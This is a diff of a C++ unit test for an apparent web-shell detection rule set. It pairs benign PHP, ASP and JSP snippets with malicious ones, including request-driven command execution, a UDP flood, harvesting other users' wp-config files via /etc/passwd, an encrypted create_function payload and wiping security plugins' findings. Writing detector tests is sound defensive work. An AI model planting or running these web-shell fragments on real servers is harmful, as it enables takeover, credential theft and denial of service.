@@ -236,27 +236,32 @@ TEST_F(RuleSetTest, BehaviourDecidesNotLookalikeCode) {
       {"console script running a fixed command",
        "<?php\nif (PHP_SAPI !== 'cli') die('Must be run from the command line.');\nsystem('chmod 777 cache');", -1},
       {"packed names without a call",
-       "<?php ${\"\\x47\\x4cOB\\x41\\x4cS\"}[\"ab\"]=\"url\";${${\"GLOBALS\"}[\"ab\"]}=rtrim($_SERVER[\"DOCUMENT_ROOT\"],\"/\");",
+       "<?php "
+       "${\"\\x47\\x4cOB\\x41\\x4cS\"}[\"ab\"]=\"url\";${${\"GLOBALS\"}[\"ab\"]}=rtrim($_SERVER[\"DOCUMENT_ROOT\"],\"/"
+       "\");",
        -1},
-      {"packed names called", "<?php ${\"\\x47\\x4cOB\\x41\\x4cS\"}[\"ab\"]=\"\\x73ystem\";${\"GLOBALS\"}[\"ab\"]($x);", 1},
+      {"packed names called", "<?php ${\"\\x47\\x4cOB\\x41\\x4cS\"}[\"ab\"]=\"\\x73ystem\";${\"GLOBALS\"}[\"ab\"]($x);",
+       1},
       {"download page confined to its folder",
        "<%\nfilename=Request(\"filename\")\nfilename=Replace(filename,\"..\",\"\")\n"
        "Set fso = Server.CreateObject(\"Scripting.FileSystemObject\")\nSet f = fso.GetFile(strFile)\n%>",
        -1},
-      {"XMLEncoder writing a bean", "<% java.beans.XMLEncoder e = new java.beans.XMLEncoder(response.getOutputStream()); %>",
-       -1},
+      {"XMLEncoder writing a bean",
+       "<% java.beans.XMLEncoder e = new java.beans.XMLEncoder(response.getOutputStream()); %>", -1},
       {"XMLDecoder reading the request",
        "<%@ page import=\"java.beans.XMLDecoder\" %><% XMLDecoder d = new XMLDecoder(request.getInputStream());\n"
        "Object o = d.readObject(); %>",
        1},
       {"P/Invoke process creation",
        "<%@ Page Language=\"C#\" %><script runat=\"server\">[System.Runtime.InteropServices.DllImport(\"kernel32\")]\n"
-       "static extern int WinExec(string c, int s);\nvoid Page_Load(object o, EventArgs e) { WinExec(Request.Form[\"c\"], 0); }"
+       "static extern int WinExec(string c, int s);\nvoid Page_Load(object o, EventArgs e) { "
+       "WinExec(Request.Form[\"c\"], 0); }"
        "</script>",
        1},
       {"compiling request code",
        "<%@ Page Language=\"C#\" %><% var p = new Microsoft.CSharp.CSharpCodeProvider();\n"
-       "var r = p.CompileAssemblyFromSource(new System.CodeDom.Compiler.CompilerParameters(), Request.Form[\"code\"]); %>",
+       "var r = p.CompileAssemblyFromSource(new System.CodeDom.Compiler.CompilerParameters(), Request.Form[\"code\"]); "
+       "%>",
        1},
       {"PowerShell fed by the request",
        "<%@ Page Language=\"C#\" %><% var ps = System.Management.Automation.PowerShell.Create();\n"
@@ -268,7 +273,86 @@ TEST_F(RuleSetTest, BehaviourDecidesNotLookalikeCode) {
        "elseif ($m == \"READ\") { echo fread($s, 512); } elseif ($m == \"FORWARD\") { fwrite($s, 'x'); }\n"
        "elseif ($m == \"DISCONNECT\") { fclose($s); }",
        1},
-      {"mail client socket", "<?php $fp = fsockopen('mail.example.com', 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);",
+      {"mail client socket",
+       "<?php $fp = fsockopen('mail.example.com', 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);", -1},
+      {"UDP flood at a request target",
+       R"(<?php ignore_user_abort(true); $host = $_GET['ip']; $out = str_repeat('X', 65000);
+while (time() < $end) { $fp = fsockopen("udp://$host", rand(1, 65000)); fwrite($fp, $out); fclose($fp); })",
+       1},
+      {"log lines sent over UDP", R"(<?php $fp = fsockopen("udp://" . $host, 514); fwrite($fp, $line); fclose($fp);)",
+       -1},
+      {"other users' site settings collected",
+       R"(<?php $passwd = fopen('/etc/passwd', 'r'); while ($l = fgets($passwd)) { $u = strtok($l, ':');
+$dir = "/home/$u/public_html/"; foreach (array('wp-config.php', 'configuration.php') as $f) echo file_get_contents($dir . $f); })",
+       1},
+      {"form field run through register_globals",
+       R"(<form method="POST"><textarea name="cmd"></textarea></form><?php $cmd = stripslashes($cmd); system($cmd); ?>)",
+       1},
+      {"function picked at run time runs a command line",
+       R"(<?php if ($fe == "") $fe = "passthru"; $fe("$cmd 2>&1"); ?>)", 1},
+      {"payload decrypted with a request key",
+       R"(<?php $d = '...'; $k = isset($_POST['k']) ? $_POST['k'] : $_COOKIE['k']; for ($i = 0; $i < 9; $i++) {
+$d[$i] = chr((ord($d[$i]) - ord($k[$i])) % 256); } if ($d = gzinflate($d)) { $f = create_function('', $d); $f(); })",
+       1},
+      {"function names kept as hex",
+       R"(<?php $fc = array("7068705f756e616d65", "676574637764", "6368646972", "73797374656d");
+function nhx($s) { $r = ''; for ($i = 0; $i < strlen($s); $i += 2) $r .= chr(hexdec($s[$i] . $s[$i + 1])); return $r; }
+$fc[2](nhx($_GET['p']));)",
+       1},
+      {"array read back from var_export",
+       R"(<?php $ua = $_SERVER["HTTP_USER_AGENT"]; $c = var_export($rows, true); $c = iconv('GBK', 'UTF-8', $c);
+eval("\$c = $c;"); return $c;)",
+       -1},
+      {"upload checked against a list and renamed",
+       R"(<?php $name = $_FILES["addr"]["name"]; $ext = pathinfo($name, PATHINFO_EXTENSION); if ($ext == 'mp3') {
+move_uploaded_file($_FILES["addr"]["tmp_name"], 'upload/' . date('YmdHis') . '.mp3'); } ?>
+<form method="post" enctype="multipart/form-data"><input type="file" name="addr"></form>)",
+       -1},
+      {"style sheet editor saving to its fixed file",
+       R"(<?php $css = TEMPLATES . $dir . '/style.css'; $bak = CACHE . $dir . '-' . date('Ymd') . '.css';
+if ($act == 'update') { file_put_contents($css, $_POST['desp']); if (!is_file($bak)) fopen($bak, "w"); }
+?><form method="post"><textarea name="desp"></textarea></form>)",
+       -1},
+      {"security plugins' findings wiped",
+       R"(<?php mysql_query("truncate " . DB_PRE . "wfIssues;"); mysql_query("truncate " . DB_PRE . "aiowps_global_meta;");)",
+       1},
+      {"plugin clearing its own table", R"(<?php $wpdb->query("TRUNCATE TABLE {$wpdb->prefix}wfIssues");)", -1},
+      {"page printing a file-writing script for a remote include",
+       R"(<?php $data = base64_encode(file_get_contents($infile));
+echo "<?php file_put_contents(\"$outfile\", base64_decode(\"$data\")); ?>";)",
+       1},
+      {"installer printing a settings file", R"(<?php echo "<?php\n\$db_name = '" . addslashes($name) . "';\n";)", -1},
+      {"include, then a function held in a variable", "<?php\ninclude \"1.php\";\n$fun();\n?>", 0},
+      {"front controller", "<?php\nrequire 'vendor/autoload.php';\n$app->run();\n", -1},
+      {"script location and visitor mailed away",
+       R"(<?php $a = $_SERVER['HTTP_REFERER']; $b = $_SERVER['DOCUMENT_ROOT']; $c = $_SERVER['REMOTE_ADDR']; $d = $_SERVER['SCRIPT_FILENAME']; $e = $_SERVER['SERVER_NAME']; mail($to, $d, "$a $b $c $e");)",
+       0},
+      {"error report mailed to the administrator",
+       R"(<?php mail(ADMIN_MAIL, 'Error', $msg . ' at ' . $_SERVER['REQUEST_URI'] . ' from ' . $_SERVER['REMOTE_ADDR']);)",
+       -1},
+      {"remote scripts at bare IP addresses, visitors told apart by user agent",
+       R"(<?php $ua = $_SERVER['HTTP_USER_AGENT']; $proxies = array("http://198.51.100.7/proxy.php", "http://203.0.113.9/proxy.php");
+if (stripos($ua, 'bot') !== false) echo file_get_contents($proxies[0] . '?u=' . urlencode($url));)",
+       0},
+      {"development endpoints on the loopback address",
+       R"(<?php $ua = $_SERVER['HTTP_USER_AGENT']; $hooks = array('http://127.0.0.1/hook.php', 'http://127.0.0.1/ping.php');
+echo file_get_contents($hooks[0]);)",
+       -1},
+      {"database page running the request's SQL",
+       R"(<?php $c = mysqli_connect($host, $user, $pass); $t = mysqli_query($c, 'SHOW TABLES'); $sql = trim($_REQUEST['q']);
+$r = mysqli_query($c, $sql); echo "DROP TABLE IF EXISTS `$name`;\n";)",
+       0},
+      {"search page of a database site", R"(<?php $c = mysqli_connect($host, $user, $pass); $q = $_GET['q'];
+$r = mysqli_query($c, "SELECT id FROM posts WHERE title LIKE '%" . mysqli_real_escape_string($c, $q) . "%'");)",
+       -1},
+      {"file manager fed by register_globals",
+       R"(<form method="post"><input name="dizin"><input name="sil"></form>
+<? if ($sil > "") { unlink("$dizin/$sil"); } if ($klasor > "") { rmdir($klasor); } if ($yeni > "") { mkdir("$dizin/$yeni", 0777); }
+if ($kaydet > "") { $f = fopen("$dizin/$kaydet", 'w'); fwrite($f, $icerik); fclose($f); } ?>)",
+       0},
+      {"file manager confined to the site root",
+       R"(<?php $root = realpath(SITE_ROOT); $path = realpath($_GET['path']); if (strpos($path, $root) !== 0) exit;
+foreach (scandir($path) as $f) echo $f;)",
        -1},
   };
   for (const Case& c : cases) {
